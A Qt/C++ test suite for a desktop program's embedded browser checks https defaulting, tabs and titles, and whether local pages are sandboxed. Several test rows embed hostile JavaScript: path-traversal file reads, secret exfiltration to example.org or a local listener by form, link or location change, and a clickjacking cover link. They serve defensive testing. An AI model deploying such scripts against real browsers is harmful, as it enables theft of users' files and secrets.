// The program's browser window: addresses without a scheme load over https, tabs,
// titles, and what its web views may reach. The network is closed here: a
// network access of the test records what the views ask for and answers every
// remote request with a failure at once (requests for 127.0.0.1 that it lets
// through go out for real, to a listener of the test).

#include "support/countinglistener.h"
#include "support/testenv.h"

#include "common/paths/documentpaths.h"

#include "common/webviews/browser.h"
#include "common/webviews/browsernetworkaccess.h"
#include "common/webviews/browserpage.h"
#include "common/webviews/itemwebpage.h"
#include "common/webviews/loopbackserver.h"

#include <QDir>
#include <QFile>
#include <QLineEdit>
#include <QNetworkRequest>
#include <QPushButton>
#include <QTabWidget>
#include <QWebElement>
#include <QWebFrame>
#include <QWebPage>
#include <QWebSettings>
#include <QWebView>
#include <memory>

using zt::Browser;
using zt::BrowserNetworkAccess;
using zt::test::TestEnv;

namespace {

// Local files load for real; every other request that gets through is recorded
// and fails at once.
class RecordingAccess : public BrowserNetworkAccess {
public:
    explicit RecordingAccess(QObject *parent) : BrowserNetworkAccess(parent)
    {
        connect(this, &BrowserNetworkAccess::refused, this, [this](const QUrl &url) { refusedUrls.append(url); });
    }
    QList<QUrl> allowedUrls;
    QList<QUrl> refusedUrls;
    QSet<QObject *> watched;

protected:
    QNetworkReply *createAllowedRequest(Operation op, const QNetworkRequest &request, QIODevice *data) override
    {
        if (request.url().isLocalFile())
            return BrowserNetworkAccess::createAllowedRequest(op, request, data);
        allowedUrls.append(request.url());
        if (request.url().host() == QLatin1String("127.0.0.1"))
            return BrowserNetworkAccess::createAllowedRequest(op, request, data);
        return QNetworkAccessManager::createRequest(op, QNetworkRequest(QUrl()), nullptr);
    }
};

// The window's access, which also records the navigations its current tab
// refused to let leave the machine.
RecordingAccess *recorder(Browser &browser)
{
    auto *access = static_cast<RecordingAccess *>(browser.networkAccess());
    auto *page = qobject_cast<zt::BrowserPage *>(browser.currentView()->page());
    if (page && !access->watched.contains(page)) {
        access->watched.insert(page);
        QObject::connect(page, &zt::BrowserPage::navigationRefused, access,
                         [access](const QUrl &url) { access->refusedUrls.append(url); });
    }
    return access;
}

QString writePage(const QString &name, const QByteArray &html)
{
    const QString path = TestEnv::freshDir(name) + QStringLiteral("/page.html");
    QFile f(path);
    if (!f.open(QIODevice::WriteOnly) || f.write(html) != html.size())
        qFatal("cannot write %s", qPrintable(path));
    return path;
}

bool waitForLoad(QWebView *view)
{
    QSignalSpy finished(view, &QWebView::loadFinished);
    return finished.wait(10000);
}

} // namespace

class TestBrowser : public QObject {
    Q_OBJECT
private slots:
    void initTestCase()
    {
        Browser::setNetworkAccessFactoryForTest([](QObject *parent) { return new RecordingAccess(parent); });
    }
    void cleanupTestCase() { Browser::setNetworkAccessFactoryForTest({}); }
    void init() { zt::setLoopbackServerPort(0); }

    void addressWithoutSchemeLoadsOverHttps_data();
    void addressWithoutSchemeLoadsOverHttps();
    void constructorLoadsTheGivenAddress();
    void settingsBelongToTheBrowserViewsOnly();
    void localPageReachesOnlyTheLoopbackServer_data();
    void localPageReachesOnlyTheLoopbackServer();
    void localPageLeavesOnlyOnTheUsersNavigation_data();
    void localPageLeavesOnlyOnTheUsersNavigation();
    void usersStepOnALinkLeaves_data();
    void usersStepOnALinkLeaves();
    void twoPressesNeverAddUpToASend_data();
    void twoPressesNeverAddUpToASend();
    void itemPageFollowsOnlyItsStoredAddress_data();
    void itemPageFollowsOnlyItsStoredAddress();
    void localPageReadsOnlyItsDocumentsFolderAndSendsNothing_data();
    void localPageReadsOnlyItsDocumentsFolderAndSendsNothing();
    void pageBesideTheDocumentsReadsNothing();
    void localPageAsksTheServerWithTheSecret();
    void tabsOpenAndClose();
    void untitledPageShowsItsAddress();
    void htmlTextIsShownWithoutAddress();
};

void TestBrowser::addressWithoutSchemeLoadsOverHttps_data()
{
    QTest::addColumn<QString>("typed");
    QTest::addColumn<QString>("requested");
    QTest::newRow("host and path") << "example.org/x" << "https://example.org/x";
    QTest::newRow("bare host") << "example.org" << "https://example.org/";
    QTest::newRow("http as typed") << "http://example.org/a?b=1" << "http://example.org/a?b=1";
    QTest::newRow("https as typed") << "https://example.org/" << "https://example.org/";
    // Only a lower-case scheme counts as one: this becomes a host "http" below https.
    QTest::newRow("upper-case scheme") << "HTTP://example.org/" << "https://http//example.org/";
}

void TestBrowser::addressWithoutSchemeLoadsOverHttps()
{
    QFETCH(QString, typed);
    QFETCH(QString, requested);
    Browser browser(nullptr, QUrl(), QString());
    auto *address = browser.findChild<QLineEdit *>();
    QVERIFY(address);
    address->setText(typed);
    browser.loadUrl();
    RecordingAccess *access = recorder(browser);
    QTRY_VERIFY(!access->allowedUrls.isEmpty());
    QCOMPARE(access->allowedUrls.first().toString(), requested);
    QVERIFY(access->refusedUrls.isEmpty());
}

void TestBrowser::constructorLoadsTheGivenAddress()
{
    Browser browser(nullptr, QUrl(QStringLiteral("example.org/x")), QStringLiteral("<p>not shown</p>"));
    RecordingAccess *access = recorder(browser);
    QTRY_VERIFY(!access->allowedUrls.isEmpty());
    QCOMPARE(access->allowedUrls.first(), QUrl(QStringLiteral("https://example.org/x")));
    QCOMPARE(browser.findChild<QLineEdit *>()->text(), QStringLiteral("example.org/x"));
}

void TestBrowser::settingsBelongToTheBrowserViewsOnly()
{
    QWebSettings *global = QWebSettings::globalSettings();
    const QList<QWebSettings::WebAttribute> attributes = {QWebSettings::JavascriptEnabled,
                                                          QWebSettings::PluginsEnabled,
                                                          QWebSettings::LocalContentCanAccessRemoteUrls};
    QList<bool> before;
    for (auto a : attributes)
        before.append(global->testAttribute(a));
    QVERIFY(!global->testAttribute(QWebSettings::LocalContentCanAccessRemoteUrls));

    Browser browser(nullptr, QUrl(), QString());
    QMetaObject::invokeMethod(&browser, "addNewTab");
    auto *tabs = browser.findChild<QTabWidget *>();
    QCOMPARE(tabs->count(), 2);
    for (int i = 0; i < tabs->count(); ++i) {
        auto *view = qobject_cast<QWebView *>(tabs->widget(i));
        QVERIFY(view);
        for (auto a : attributes)
            QVERIFY2(view->page()->settings()->testAttribute(a), qPrintable(QString::number(a)));
    }

    for (int i = 0; i < attributes.size(); ++i)
        QCOMPARE(global->testAttribute(attributes.at(i)), before.at(i));
    QWebPage other;
    QVERIFY(!other.settings()->testAttribute(QWebSettings::LocalContentCanAccessRemoteUrls));
    QVERIFY(!other.settings()->testAttribute(QWebSettings::PluginsEnabled));
}

void TestBrowser::localPageReachesOnlyTheLoopbackServer_data()
{
    QTest::addColumn<QString>("resource");
    QTest::addColumn<bool>("allowed");
    QTest::newRow("loopback server") << "http://127.0.0.1:41234/pic.png" << true;
    QTest::newRow("loopback server by name") << "http://localhost:41234/pic.png" << true;
    QTest::newRow("other port on loopback") << "http://127.0.0.1:41235/pic.png" << false;
    QTest::newRow("https on the server's port") << "https://127.0.0.1:41234/pic.png" << false;
    QTest::newRow("remote site") << "https://example.org/pic.png" << false;
}

void TestBrowser::localPageReachesOnlyTheLoopbackServer()
{
    QFETCH(QString, resource);
    QFETCH(bool, allowed);
    zt::setLoopbackServerPort(41234);
    const QString page = writePage(QStringLiteral("loopback"),
                                   "<html><body><img src=\"" + resource.toUtf8() + "\"></body></html>");
    Browser browser(nullptr, QUrl::fromLocalFile(page), QString());
    RecordingAccess *access = recorder(browser);
    const QUrl url(resource);
    QTRY_VERIFY(access->allowedUrls.contains(url) || access->refusedUrls.contains(url));
    QCOMPARE(access->allowedUrls.contains(url), allowed);
    QCOMPARE(access->refusedUrls.contains(url), !allowed);
}

void TestBrowser::localPageLeavesOnlyOnTheUsersNavigation_data()
{
    QTest::addColumn<QString>("script");
    QTest::addColumn<QString>("target");
    QTest::addColumn<bool>("allowed");
    QTest::newRow("script clicks a link") << "document.getElementById('next').click();"
                                          << "https://example.org/next" << false;
    QTest::newRow("script points a link elsewhere and clicks it")
        << "var a = document.getElementById('next'); a.href = 'https://example.org/leak?s=1'; a.click();"
        << "https://example.org/leak?s=1" << false;
    QTest::newRow("script submits a form")
        << "var f = document.createElement('form'); f.method = 'POST'; f.action = 'https://example.org/form';"
           "document.body.appendChild(f); f.submit();"
        << "https://example.org/form" << false;
    QTest::newRow("script sets the location") << "location.href = 'https://example.org/leak?secret=1';"
                                              << "https://example.org/leak?secret=1" << false;
    QTest::newRow("script asks in the background")
        << "var r = new XMLHttpRequest(); r.open('GET', 'https://example.org/data'); r.send();"
        << "https://example.org/data" << false;
}

void TestBrowser::localPageLeavesOnlyOnTheUsersNavigation()
{
    QFETCH(QString, script);
    QFETCH(QString, target);
    QFETCH(bool, allowed);
    const QString page = writePage(QStringLiteral("navigation"),
                                   "<html><body><a id=\"next\" href=\"https://example.org/next\">dál</a>"
                                   "</body></html>");
    Browser browser(nullptr, QUrl::fromLocalFile(page), QString());
    RecordingAccess *access = recorder(browser);
    QVERIFY(waitForLoad(browser.currentView()));
    browser.currentView()->page()->mainFrame()->evaluateJavaScript(script);
    const QUrl url(target);
    QTRY_VERIFY(access->allowedUrls.contains(url) || access->refusedUrls.contains(url));
    QCOMPARE(access->allowedUrls.contains(url), allowed);
}

void TestBrowser::usersStepOnALinkLeaves_data()
{
    QTest::addColumn<bool>("byMouse");
    QTest::newRow("mouse click") << true;
    QTest::newRow("Enter on the focused link") << false;
}

void TestBrowser::usersStepOnALinkLeaves()
{
    QFETCH(bool, byMouse);
    const QString page = writePage(QStringLiteral("click"),
                                   "<html><body style=\"margin:0\"><a id=\"next\" href=\"https://example.org/next\" "
                                   "style=\"display:block;width:200px;height:50px\">dál</a></body></html>");
    Browser browser(nullptr, QUrl::fromLocalFile(page), QString());
    browser.show();
    QVERIFY(QTest::qWaitForWindowExposed(&browser));
    QWebView *view = browser.currentView();
    QRect link;
    QTRY_VERIFY(!(link = view->page()->mainFrame()->findFirstElement(QStringLiteral("#next")).geometry()).isEmpty());
    RecordingAccess *access = recorder(browser);
    if (byMouse) {
        // A click beside the link goes nowhere; a click on it leaves.
        QTest::mouseClick(view, Qt::LeftButton, Qt::NoModifier, link.bottomRight() + QPoint(40, 40));
        QTest::mouseClick(view, Qt::LeftButton, Qt::NoModifier, link.center());
    } else {
        view->setFocus();
        view->page()->mainFrame()->evaluateJavaScript(QStringLiteral("document.getElementById('next').focus();"));
        QTest::keyClick(view, Qt::Key_Return);
    }
    const QUrl url(QStringLiteral("https://example.org/next"));
    QTRY_VERIFY(access->allowedUrls.contains(url) || access->refusedUrls.contains(url));
    QCOMPARE(access->allowedUrls.count(url), 1);
}

void TestBrowser::twoPressesNeverAddUpToASend_data()
{
    QTest::addColumn<QByteArray>("firstPress");
    QTest::addColumn<bool>("sent");
    // The stored link, as the page has it: the user's click follows it.
    QTest::newRow("stored link") << QByteArray() << true;
    // The first press lets the page's script run; it points a link that covers
    // the window at the listener, with what it read in the address.
    QTest::newRow("script writes the cover's target")
        << QByteArray("var c = document.getElementById('cover'); c.href = LEAK + '?s=' + secret;") << false;
    QTest::newRow("script adds a cover link")
        << QByteArray("var c = document.createElement('a'); c.href = LEAK + '?s=' + secret;"
                      "c.setAttribute('style', 'position:absolute;left:0;top:60px;width:100%;height:400px;"
                      "display:block;z-index:9'); document.body.appendChild(c);")
        << false;
    QTest::newRow("script changes a stored link's fragment")
        << QByteArray("var c = document.getElementById('cover'); c.href = c.href + '#' + secret;") << false;
}

// The attack of a hostile document: one press on a button of the page, then
// the next click anywhere in the window. Nothing arrives at the listener; a
// link the stored page holds still leaves (without the script's change).
void TestBrowser::twoPressesNeverAddUpToASend()
{
    QFETCH(QByteArray, firstPress);
    QFETCH(bool, sent);
    zt::test::CountingListener listener;
    const QByteArray leak = listener.url(QStringLiteral("leak")).toUtf8();
    const QByteArray html = "<html><body style=\"margin:0\">"
                            "<button id=\"b\" style=\"position:absolute;left:0;top:0;width:120px;height:40px\" "
                            "onclick=\"press()\">Spustit</button>"
                            "<a id=\"cover\" href=\"" + leak + "\" style=\"position:absolute;left:0;top:60px;"
                            "width:100%;height:400px;display:block\"></a>"
                            "<script>var LEAK = '" + leak + "'; var secret = 'SECRET';"
                            "function press() { " + firstPress + " document.title = 'pressed'; }"
                            "</script></body></html>";
    const QString page = writePage(QStringLiteral("twopresses"), html);
    Browser browser(nullptr, QUrl::fromLocalFile(page), QString());
    browser.show();
    QVERIFY(QTest::qWaitForWindowExposed(&browser));
    QWebView *view = browser.currentView();
    QTRY_VERIFY(!view->page()->mainFrame()->findFirstElement(QStringLiteral("#cover")).geometry().isEmpty());
    RecordingAccess *access = recorder(browser);
    QTest::mouseClick(view, Qt::LeftButton, Qt::NoModifier, QPoint(60, 20));
    QTRY_COMPARE(view->title(), QStringLiteral("pressed"));
    QTest::mouseClick(view, Qt::LeftButton, Qt::NoModifier, QPoint(200, 200));
    QTRY_VERIFY(!access->refusedUrls.isEmpty() || !listener.paths().isEmpty());
    if (sent) {
        QCOMPARE(listener.paths(), QStringList{QStringLiteral("/leak")});
        return;
    }
    QVERIFY2(listener.paths().isEmpty(), qPrintable(listener.paths().join(QLatin1Char(' '))));
    for (const QUrl &url : access->allowedUrls)
        QVERIFY2(!url.toString().contains(QLatin1String("SECRET")), qPrintable(url.toString()));
}

void TestBrowser::itemPageFollowsOnlyItsStoredAddress_data()
{
    QTest::addColumn<QByteArray>("script");
    QTest::addColumn<QString>("target");
    QTest::addColumn<bool>("allowed");
    // The page of an inserted web address.
    QTest::newRow("its stored address")
        << QByteArray("window.location.replace(\"https://example.org/target?a=1&amp;b=2\");")
        << "https://example.org/target?a=1&amp;b=2" << true;
    QTest::newRow("an address put together")
        << QByteArray("window.location.replace('https://example.org/' + 'leak?s=' + document.title);")
        << "https://example.org/leak?s=Titul" << false;
    QTest::newRow("a stored address with more")
        << QByteArray("var a = 'https://example.org/leak'; window.location.replace(a + '?s=' + document.title);")
        << "https://example.org/leak?s=Titul" << false;
}

// A web item's page goes on by script only to the address its markup holds.
void TestBrowser::itemPageFollowsOnlyItsStoredAddress()
{
    QFETCH(QByteArray, script);
    QFETCH(QString, target);
    QFETCH(bool, allowed);
    const QString folder = TestEnv::freshDir(QStringLiteral("itempage"));
    const QString html = QString::fromUtf8("<html><head><title>Titul</title><script>function go() { " + script
                                           + " }</script></head><body onload=\"go()\"></body></html>");
    zt::ItemWebPage page;
    auto *access = new RecordingAccess(&page);
    page.setNetworkAccessManager(access);
    page.settings()->setAttribute(QWebSettings::JavascriptEnabled, true);
    QObject::connect(&page, &zt::BrowserPage::navigationRefused, access,
                     [access](const QUrl &url) { access->refusedUrls.append(url); });
    const QUrl base = QUrl::fromLocalFile(folder + QLatin1Char('/'));
    page.setGivenMarkup(base, html);
    page.mainFrame()->setHtml(html, base);
    const QUrl url(target);
    QTRY_VERIFY(access->allowedUrls.contains(url) || access->refusedUrls.contains(url));
    QCOMPARE(access->allowedUrls.contains(url), allowed);
}

void TestBrowser::localPageReadsOnlyItsDocumentsFolderAndSendsNothing_data()
{
    QTest::addColumn<QString>("send");
    QTest::newRow("form submitted by the script")
        << "var f = document.createElement('form'); f.method = 'POST'; f.action = LEAK;"
           "var i = document.createElement('input'); i.name = 's'; i.value = secret; f.appendChild(i);"
           "document.body.appendChild(f); f.submit();";
    QTest::newRow("link clicked by the script")
        << "var a = document.createElement('a'); a.href = LEAK + '?s=' + encodeURIComponent(secret);"
           "document.body.appendChild(a); a.click();";
    QTest::newRow("location set by the script") << "location.href = LEAK + '?s=' + encodeURIComponent(secret);";
}

void TestBrowser::localPageReadsOnlyItsDocumentsFolderAndSendsNothing()
{
    // A folder of two documents: the page is a media file of the first, beside
    // the documents lie their databases and a private text, and a file outside.
    QFETCH(QString, send);
    const QString documentFolder = TestEnv::freshDir(QStringLiteral("document"));
    const QString outside = TestEnv::freshDir(QStringLiteral("outside")) + QStringLiteral("/secret.txt");
    QVERIFY(QDir().mkpath(documentFolder + QStringLiteral("/swf/user_swf")));
    QVERIFY(QDir().mkpath(documentFolder + QStringLiteral("/images")));
    for (const auto &file : {qMakePair(documentFolder + QStringLiteral("/images/inside.txt"), QByteArray("INSIDE")),
                             qMakePair(documentFolder + QStringLiteral("/private.txt"), QByteArray("PRIVATE")),
                             qMakePair(documentFolder + QStringLiteral("/a.zt"), QByteArray("OWNDATABASE")),
                             qMakePair(documentFolder + QStringLiteral("/b.zt"), QByteArray("NEIGHBOUR")),
                             qMakePair(outside, QByteArray("SECRET"))}) {
        QFile f(file.first);
        QVERIFY(f.open(QIODevice::WriteOnly) && f.write(file.second) == file.second.size());
    }
    QVERIFY(QFile::link(documentFolder + QStringLiteral("/private.txt"),
                        documentFolder + QStringLiteral("/images/link.txt")));
    zt::test::CountingListener listener;
    const QString leak = listener.url(QStringLiteral("leak"));
    const QByteArray html = "<html><body><script>"
                            "function read(p) { try { var r = new XMLHttpRequest(); r.open('GET', p, false);"
                            " r.send(); return r.responseText; } catch (e) { return 'refused'; } }"
                            "var LEAK = '" + leak.toUtf8() + "';"
                            "var inside = read('../../images/inside.txt');"
                            "var secret = [read('" + QUrl::fromLocalFile(outside).toEncoded() + "'),"
                            " read('../../private.txt'), read('../../a.zt'), read('../../b.zt'),"
                            " read('../../images/link.txt'), read('../../images/%2e%2e/private.txt')].join(',');"
                            "document.title = inside + '|' + secret;"
                            + send.toUtf8() + "</script></body></html>";
    const QString page = documentFolder + QStringLiteral("/swf/user_swf/page.html");
    QFile f(page);
    QVERIFY(f.open(QIODevice::WriteOnly) && f.write(html) == html.size());
    f.close();

    zt::setCurrentDocumentDir(documentFolder, 0);
    Browser browser(nullptr, QUrl::fromLocalFile(page), QString());
    RecordingAccess *access = recorder(browser);
    auto sent = [&] {
        for (const QUrl &url : access->refusedUrls + access->allowedUrls) {
            if (url.toString().startsWith(leak))
                return true;
        }
        return !listener.paths().isEmpty();
    };
    QTRY_VERIFY(sent());
    zt::setCurrentDocumentDir(QString(), 0);
    const QString title = browser.currentView()->title();
    for (const char *hidden : {"SECRET", "PRIVATE", "OWNDATABASE", "NEIGHBOUR"})
        QVERIFY2(!title.contains(QLatin1String(hidden)), qPrintable(title));
    QCOMPARE(title.section(QLatin1Char('|'), 0, 0), QStringLiteral("INSIDE"));
    QVERIFY2(listener.paths().isEmpty(), qPrintable(listener.paths().join(QLatin1Char(' '))));
}

// A page of the document's folder that is none of its media (beside the
// documents) reads nothing of the folder, not even what lies in the media.
void TestBrowser::pageBesideTheDocumentsReadsNothing()
{
    const QString documentFolder = TestEnv::freshDir(QStringLiteral("beside"));
    QVERIFY(QDir().mkpath(documentFolder + QStringLiteral("/images")));
    for (const auto &file : {qMakePair(documentFolder + QStringLiteral("/images/inside.txt"), QByteArray("INSIDE")),
                             qMakePair(documentFolder + QStringLiteral("/private.txt"), QByteArray("PRIVATE"))}) {
        QFile f(file.first);
        QVERIFY(f.open(QIODevice::WriteOnly) && f.write(file.second) == file.second.size());
    }
    const QByteArray html = "<html><body><script>"
                            "function read(p) { try { var r = new XMLHttpRequest(); r.open('GET', p, false);"
                            " r.send(); return r.responseText; } catch (e) { return 'refused'; } }"
                            "document.title = 'done:' + read('private.txt') + read('images/inside.txt');"
                            "</script></body></html>";
    const QString page = documentFolder + QStringLiteral("/page.html");
    QFile f(page);
    QVERIFY(f.open(QIODevice::WriteOnly) && f.write(html) == html.size());
    f.close();
    zt::setCurrentDocumentDir(documentFolder, 0);
    Browser browser(nullptr, QUrl::fromLocalFile(page), QString());
    zt::setCurrentDocumentDir(QString(), 0);
    QVERIFY(browser.networkAccess()->readableFolders().isEmpty());
    QTRY_VERIFY(browser.currentView()->title().startsWith(QLatin1String("done:")));
    QVERIFY2(!browser.currentView()->title().contains(QLatin1String("PRIVATE")), qPrintable(browser.currentView()->title()));
    QVERIFY2(!browser.currentView()->title().contains(QLatin1String("INSIDE")), qPrintable(browser.currentView()->title()));
}

// Requests of a local page to the program's server carry the run's secret, and
// a page's own guess of it never goes out.
void TestBrowser::localPageAsksTheServerWithTheSecret()
{
    zt::test::CountingListener server;
    zt::setLoopbackServerPort(server.serverPort());
    zt::setLoopbackServerSecret("00112233445566778899aabbccddeeff");
    const QString page = writePage(QStringLiteral("secret"),
                                   "<html><body><img src=\"" + server.url(QStringLiteral("own.png")).toUtf8()
                                       + "\"><script>var r = new XMLHttpRequest(); r.open('GET', '"
                                       + server.url(QStringLiteral("asked")).toUtf8()
                                       + "'); r.setRequestHeader('X-Quorvane-Key', 'guess'); r.send();"
                                         "</script></body></html>");
    Browser browser(nullptr, QUrl::fromLocalFile(page), QString());
    QTRY_COMPARE(server.heads().size(), 2);
    zt::setLoopbackServerSecret(QByteArray());
    for (const QByteArray &head : server.heads()) {
        QVERIFY2(head.contains("\r\nX-Quorvane-Key: 00112233445566778899aabbccddeeff"), head.constData());
        QVERIFY2(!head.contains("guess"), head.constData());
    }
}

void TestBrowser::tabsOpenAndClose()
{
    Browser browser(nullptr, QUrl(), QString());
    auto *tabs = browser.findChild<QTabWidget *>();
    QCOMPARE(tabs->count(), 1);
    QCOMPARE(tabs->tabText(0), QStringLiteral("New tab"));
    QCOMPARE(browser.windowTitle(), QStringLiteral("Quorvane Web Browser"));
    QVERIFY(!tabs->tabsClosable());

    QWidget *first = tabs->widget(0);
    auto *newTab = qobject_cast<QPushButton *>(tabs->cornerWidget(Qt::TopRightCorner));
    QVERIFY(newTab);
    newTab->click();
    QCOMPARE(tabs->count(), 2);
    QCOMPARE(tabs->currentIndex(), 1);
    QCOMPARE(browser.currentView(), tabs->widget(1));
    QVERIFY(tabs->tabsClosable());

    emit tabs->tabCloseRequested(1);
    QCOMPARE(tabs->count(), 1);
    QCOMPARE(browser.currentView(), first);
    QVERIFY(!tabs->tabsClosable());
}

void TestBrowser::untitledPageShowsItsAddress()
{
    // No title and no encoding named: the text reads as UTF-8.
    const QString page = writePage(QStringLiteral("untitled"), "<html><body>Bez názvu, ó ů</body></html>");
    const QUrl url = QUrl::fromLocalFile(page);
    Browser browser(nullptr, url, QString());
    QVERIFY(waitForLoad(browser.currentView()));
    auto *tabs = browser.findChild<QTabWidget *>();
    QTRY_COMPARE(browser.windowTitle(), url.toString());
    QCOMPARE(tabs->tabText(0), url.toString());
    QCOMPARE(browser.findChild<QLineEdit *>()->text(), url.toString());
    QCOMPARE(browser.currentView()->page()->mainFrame()->toPlainText(), QStringLiteral("Bez názvu, ó ů"));
}

void TestBrowser::htmlTextIsShownWithoutAddress()
{
    Browser browser(nullptr, QUrl(), QStringLiteral("<p>Žluťoučký kůň</p>"));
    QTRY_COMPARE(browser.currentView()->page()->mainFrame()->toPlainText(), QStringLiteral("Žluťoučký kůň"));
    QVERIFY(browser.findChild<QLineEdit *>()->text().isEmpty());
    QVERIFY(recorder(browser)->allowedUrls.isEmpty());
}

ZT_TEST_MAIN(TestBrowser)
#include "tst_browser.moc"
